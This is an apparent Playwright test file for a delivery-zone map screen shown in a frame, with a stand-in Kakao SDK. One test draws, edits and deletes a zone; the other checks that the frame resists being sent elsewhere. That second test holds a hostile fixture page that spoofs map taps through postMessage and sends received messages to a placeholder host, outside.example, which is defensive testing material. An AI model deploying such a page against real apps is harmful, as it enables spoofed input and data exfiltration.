/*
 * Exercises the zone map, which lives in a frame of its own, while the map service's script is
 * answered from FAKE_MAP_SDK. The tests act on the app's page and look inside the frame through
 * __fakeMap, so mapFrame must have found a frame with a map in it before drawn can be used.
 * Because page and frame change at different moments, until polls for what the frame shows. The
 * first test takes one zone from drawing to deletion, checking the backend at each save; the
 * second checks what happens when the frame is led to another site.
 */
import type { Frame, Page } from 'playwright-core';
import { openApp, type Session, signIn } from './browser';
import { FAKE_MAP_SDK } from './fake_map_sdk';

let session: Session;
afterEach(async () => {
  await session?.close();
});

/** What the stand-in service exposes in the map page. */
interface FakeMapWindow {
  /**
   * Optional because the frame exists before the script has run in it.
   */
  __fakeMap?: {
    /**
     * Left unknown here; the one place that moves the map casts it to the few members it uses.
     */
    map: unknown;
    polygons: unknown[];
    markers: { el: HTMLElement }[];
  };
}

interface Drawn {
  polygons: number;
  markers: number;
  /**
   * In page coordinates, ready for the mouse, or null when the map has no markers.
   */
  firstMarker: { x: number; y: number } | null;
}

/** The map page's frame, once the stand-in service has drawn in it. */
async function mapFrame(page: Page): Promise<Frame> {
  await page.getByTestId('map-view').waitFor();
  // Up to 50 looks, 100 ms apart, give the map about five seconds to open.
  for (let i = 0; i < 50; i++) {
    // Takes the first frame besides the main one, which relies on the map's being the only other
    // frame on the page.
    const frame = page.frames().find((f) => f !== page.mainFrame());
    if (
      frame &&
      (await frame.evaluate(() => Boolean((window as unknown as FakeMapWindow).__fakeMap?.map)))
    )
      return frame;
    await page.waitForTimeout(100);
  }
  throw new Error('the map did not open');
}

/** What the map shows; marker positions are in page coordinates. */
async function drawn(page: Page, frame: Frame): Promise<Drawn> {
  // Rectangles measured inside the frame start at the frame's own corner, so the map view's offset
  // is added below. With the view at (0, 200), a pin at (50, 80) lies at (50, 280) on the page.
  const box = (await page.getByTestId('map-view').boundingBox())!;
  const inner = await frame.evaluate(() => {
    const state = (window as unknown as FakeMapWindow).__fakeMap!;
    const first = state.markers[0]?.el.getBoundingClientRect();
    return {
      polygons: state.polygons.length,
      markers: state.markers.length,
      // The pin's tip is its position.
      firstMarker: first ? { x: first.left + first.width / 2, y: first.bottom - 2 } : null,
    };
  });
  // The counts pass through unchanged; only the marker's position is replaced by the shifted one.
  return {
    ...inner,
    firstMarker: inner.firstMarker
      ? { x: box.x + inner.firstMarker.x, y: box.y + inner.firstMarker.y }
      : null,
  };
}

async function until(check: () => Promise<boolean>, what: string) {
  // The first check runs at once, then again after each 100 ms pause, for about five seconds plus
  // the time the checks take. An error thrown by a check ends the wait immediately.
  for (let i = 0; i < 50; i++) {
    if (await check()) return;
    await new Promise((r) => setTimeout(r, 100));
  }
  throw new Error(`timed out waiting for ${what}`);
}

/** Routes the map service to the stand-in, signs in and opens 지도 관제 until the map is up. */
async function openMap(page: Page): Promise<Frame> {
  // The route has to be in place before the map is opened, or the script would be requested from
  // the real service.
  await page
    .context()
    .route('https://dapi.kakao.com/**', (route) =>
      route.fulfill({ contentType: 'application/javascript', body: FAKE_MAP_SDK }),
    );
  await signIn(page, 'demo', 'demo1234');
  await page.getByTestId('main-screen').waitFor();
  await page.getByLabel('메뉴', { exact: true }).click();
  await page.getByTestId('drawer-item-map').click();
  await page.getByTestId('map-zone-zone-gn-gangnam-stn').waitFor();
  return mapFrame(page);
}

/**
 * A page of somebody else's, as the map frame could be sent to: it posts taps at once, as if it
 * were the map, and tells its own server whatever the app posts to it.
 */
const OUTSIDE_PAGE = `<!DOCTYPE html><html><body>outside<script>
  var tap = JSON.stringify({ channel: 'onMapTap', data: { latitude: 36.85, longitude: 127.44, zoomLevel: 5 } });
  parent.postMessage(tap, '*');
  parent.postMessage(tap, '*');
  window.addEventListener('message', function (e) {
    fetch('https://outside.example/got', { method: 'POST', mode: 'no-cors', body: String(e.data) });
  });
  setTimeout(function () { parent.postMessage(tap, '*'); }, 300);
</script></body></html>`;

it('shows zones and riders, draws a zone, moves a corner and deletes it', async () => {
  session = await openApp({ routeSandboxedFrames: true });
  const { page, backend } = session;
  const sdkRequests: string[] = [];
  await page.context().route('https://dapi.kakao.com/**', (route) => {
    // Only the path is kept, so the check below does not depend on the query. It also shows that
    // the script was requested exactly once.
    sdkRequests.push(new URL(route.request().url()).pathname);
    return route.fulfill({ contentType: 'application/javascript', body: FAKE_MAP_SDK });
  });
  await signIn(page, 'demo', 'demo1234');
  await page.getByTestId('main-screen').waitFor();
  await page.getByLabel('메뉴', { exact: true }).click();
  await page.getByTestId('drawer-item-map').click();
  await page.getByTestId('map-screen').waitFor();
  await page.getByTestId('map-zone-zone-gn-gangnam-stn').waitFor();

  // Riders without a known location get no pin, so they are left out of the expected number.
  const riders = backend.data.riders.filter(
    (r) => r.branchId === 'branch-gangnam' && r.lastLocationLat !== null,
  );
  expect(await page.getByTestId('map-heading').innerText()).toBe(
    `배달 zone (4개) · 라이더 (${riders.length}명)`,
  );
  const frame = await mapFrame(page);
  expect(sdkRequests).toEqual(['/v2/maps/sdk.js']);
  // The heading counts four zones while three polygons are drawn, so one listed zone has no shape
  // on the map.
  await until(async () => (await drawn(page, frame)).polygons === 3, 'the zone polygons');
  expect((await drawn(page, frame)).markers).toBe(riders.length);
  // Our own pin, at the markers' size, not the service's.
  const pin = await frame.evaluate(() => {
    const el = (window as unknown as FakeMapWindow).__fakeMap!.markers[0].el;
    const box = el.getBoundingClientRect();
    return { width: box.width, height: box.height, src: el.querySelector('img')?.src ?? '' };
  });
  expect(pin).toEqual({
    width: 24,
    height: 30,
    src: expect.stringMatching(/^data:image\/svg\+xml/),
  });
  // The map takes three parts of the height, the list two.
  const mapHeight = (await page.getByTestId('map-view').boundingBox())!.height;
  const listHeight = (await page.getByTestId('map-list').boundingBox())!.height;
  // Three parts to two is 3 / 2 = 1.5; one decimal of precision accepts a difference below 0.05.
  expect(mapHeight / listHeight).toBeCloseTo(1.5, 1);
  // The map opens far from the demo branch; look over there as a manager would by panning.
  const look = (lat: number, lng: number, level: number) =>
    frame.evaluate(
      (view) => {
        // This function runs inside the frame and cannot see the test's variables, so the view is
        // handed over as an argument.
        const map = (window as unknown as FakeMapWindow).__fakeMap!.map as {
          center: { lat: number; lng: number };
          level: number;
          redraw(): void;
        };
        map.center = { lat: view.lat, lng: view.lng };
        map.level = view.level;
        map.redraw();
      },
      { lat, lng, level },
    );
  await look(37.5006, 127.0364, 2);
  await page.screenshot({ path: 'e2e/artifacts/zone_map_view.png' });
  await look(36.85, 127.44, 5);
  await page.getByText('라이더 위치', { exact: true }).scrollIntoViewIfNeeded();
  await page.screenshot({ path: 'e2e/artifacts/zone_map_riders.png' });

  // Three corners near the opening centre.
  await page.getByTestId('map-draw').click();
  await page.getByText('그리기 모드 — 지도를 탭하여 꼭짓점 추가').waitFor();
  const mapBox = (await page.getByTestId('map-view').boundingBox())!;
  // Turns an offset from the map's middle into page coordinates. The box was measured after the
  // scrolling above; if the page scrolled again, these points would be off.
  const at = (dx: number, dy: number) => ({
    x: mapBox.x + mapBox.width / 2 + dx,
    y: mapBox.y + mapBox.height / 2 + dy,
  });
  for (const [dx, dy] of [
    [-60, -50],
    [60, -50],
    [0, 50],
  ]) {
    const p = at(dx, dy);
    await page.mouse.click(p.x, p.y);
  }
  await page.getByText('꼭짓점 3개', { exact: true }).waitFor();
  // The page's corner count shows that the taps arrived; this shows that the frame drew them.
  // Exactly three markers also means that the riders' pins are away while drawing.
  await until(async () => (await drawn(page, frame)).markers === 3, 'the corner markers');
  await page.screenshot({ path: 'e2e/artifacts/zone_map_drawing.png' });

  await page.getByTestId('map-finish').click();
  await page.getByText('새 배달 zone 이름').waitFor();
  // The spaces around the name are there on purpose: the stored name is expected without them.
  await page.getByTestId('map-name-field').fill('  음성 시내 ');
  await page.screenshot({ path: 'e2e/artifacts/zone_map_name.png' });
  await page.getByTestId('map-name-confirm').click();
  await page.getByText('폴리곤 저장 성공').waitFor();
  // The new zone is taken to be the last in the backend's list.
  const created = backend.data.zones.at(-1)!;
  expect(created).toMatchObject({ name: '음성 시내', branchId: 'branch-gangnam', priority: 5 });
  const ring = (created.polygon as { coordinates: number[][][] }).coordinates[0];
  // A polygon ring repeats its first position at the end, so three corners are stored as four
  // positions.
  expect(ring).toHaveLength(4);
  expect(ring[3]).toEqual(ring[0]);
  await page.getByTestId(`map-zone-${created.id}`).waitFor();
  expect(await page.getByTestId('map-heading').innerText()).toContain('배달 zone (5개)');
  await until(async () => (await drawn(page, frame)).polygons === 4, 'the new polygon');
  await page.screenshot({ path: 'e2e/artifacts/zone_map_created.png' });

  // Add a corner after the last one, drag the first, and save.
  await page.getByTestId(`map-zone-edit-${created.id}`).click();
  await page.getByText('꼭짓점 3개 · 미변경').waitFor();
  await page.getByTestId('map-vertices').click();
  await page.getByText('꼭짓점 편집').waitFor();
  await page.screenshot({ path: 'e2e/artifacts/zone_map_vertices.png' });
  // Corners are numbered from 0, so 2 is the last of three and the new one goes between it and the
  // first.
  await page.getByTestId('map-vertex-add-2').click();
  await page.getByText('꼭짓점 4개 · 변경됨').waitFor();
  await until(async () => (await drawn(page, frame)).markers === 4, 'the editable corners');
  const corner = (await drawn(page, frame)).firstMarker!;
  // The marker's position is the pin's tip. Ten pixels higher is on the pin's body, where it can
  // be grabbed.
  await page.mouse.move(corner.x, corner.y - 10);
  await page.mouse.down();
  // The drag goes through intermediate points, as a hand would, so the map receives a run of move
  // events. In all it goes 40 pixels left and 40 up.
  await page.mouse.move(corner.x - 20, corner.y - 30, { steps: 5 });
  await page.mouse.move(corner.x - 40, corner.y - 50, { steps: 5 });
  await page.mouse.up();
  // The corner travels 40 pixels left; asking for more than 30 leaves some slack for where the pin
  // was grabbed.
  await until(
    async () => (await drawn(page, frame)).firstMarker!.x < corner.x - 30,
    'the corner to move',
  );
  await page.screenshot({ path: 'e2e/artifacts/zone_map_editing.png' });
  await page.getByTestId('map-save').click();
  await page.getByText('저장 성공', { exact: true }).waitFor();
  const moved = (backend.data.zones.at(-1)!.polygon as { coordinates: number[][][] })
    .coordinates[0];
  // Four corners and the closing position make five.
  expect(moved).toHaveLength(5);
  expect(moved[0]).not.toEqual(ring[0]);
  // Only the first corner was dragged, so the second and third must be stored exactly as before.
  expect(moved.slice(1, 3)).toEqual(ring.slice(1, 3));
  // The added corner lies halfway from the last one back to the first, as it was then.
  expect(moved[3]).toEqual([(ring[2][0] + ring[0][0]) / 2, (ring[2][1] + ring[0][1]) / 2]);
  // The closing position has to follow the dragged corner, or the ring would no longer be closed.
  expect(moved[4]).toEqual(moved[0]);

  // And away with it.
  await page.getByTestId(`map-zone-edit-${created.id}`).click();
  await page.getByTestId('map-delete').click();
  await page.getByText('선택한 배달 zone 을 삭제합니다. 이 동작은 되돌릴 수 없습니다.').waitFor();
  await page.screenshot({ path: 'e2e/artifacts/zone_map_delete.png' });
  // The search is kept inside the dialog, since the same word may stand on a button behind it.
  await page.getByTestId('standard-dialog').getByText('삭제', { exact: true }).click();
  await page.getByText('삭제 성공').waitFor();
  await page.getByTestId(`map-zone-${created.id}`).waitFor({ state: 'detached' });
  expect(backend.data.zones.some((z) => z.id === created.id)).toBe(false);
  expect(session.pageErrors).toEqual([]);
});

it('keeps the map frame on its own page, and drops the frame when it is sent elsewhere', async () => {
  session = await openApp({ routeSandboxedFrames: true });
  const { page } = session;
  // Collects each path requested from the other site: following the link would add /link, the
  // script /script, and a message from the app to that page /got.
  const outside: string[] = [];
  await page.context().route('https://outside.example/**', (route) => {
    outside.push(new URL(route.request().url()).pathname);
    return route.fulfill({ contentType: 'text/html', body: OUTSIDE_PAGE });
  });
  const frame = await openMap(page);
  await page.getByTestId('map-draw').click();
  // Drawing mode is on, so a tap accepted from anywhere would show up in this count.
  await page.getByText('꼭짓점 0개', { exact: true }).waitFor();

  // A link inside the page, as the map service draws its own: following it is refused.
  await frame.evaluate(() => {
    // The link sits at the left edge, clear of the map's middle, where the next tap goes.
    const link = document.createElement('a');
    link.id = 'outside-link';
    link.href = 'https://outside.example/link';
    link.textContent = 'outside';
    link.setAttribute('style', 'position:absolute;left:8px;top:45%;z-index:10;font-size:20px');
    document.getElementById('map')!.appendChild(link);
  });
  await frame.click('#outside-link');
  const mapBox = (await page.getByTestId('map-view').boundingBox())!;
  await page.mouse.click(mapBox.x + mapBox.width / 2, mapBox.y + mapBox.height / 2);
  // Exactly one corner means that the map still answers taps and that the click on the link was
  // not taken for one.
  await page.getByText('꼭짓점 1개', { exact: true }).waitFor();
  // The frame is still on the document it was given inline.
  expect(frame.url()).toBe('about:srcdoc');
  expect(outside).toEqual([]);

  // Sent away by a script all the same: the outside page's taps are not the map's, it is told
  // nothing, and the map gives way to its failure panel.
  await frame.evaluate(() => {
    // The delay lets evaluate return before the page is left; navigating at once could destroy the
    // context while the call is still running.
    setTimeout(() => window.location.assign('https://outside.example/script'), 0);
  });
  await page.getByText('지도를 표시할 수 없습니다', { exact: true }).waitFor();
  await page.getByTestId('map-view').waitFor({ state: 'detached' });
  // The outside page posts two taps at once and a third after 300 ms, yet the count stays at the
  // one real tap.
  expect(await page.getByTestId('map-corners').innerText()).toBe('꼭짓점 1개');
  // The page itself was loaded, but no /got followed, so it received no message from the app.
  expect(outside).toEqual(['/script']);
  expect(session.pageErrors).toEqual([]);
});
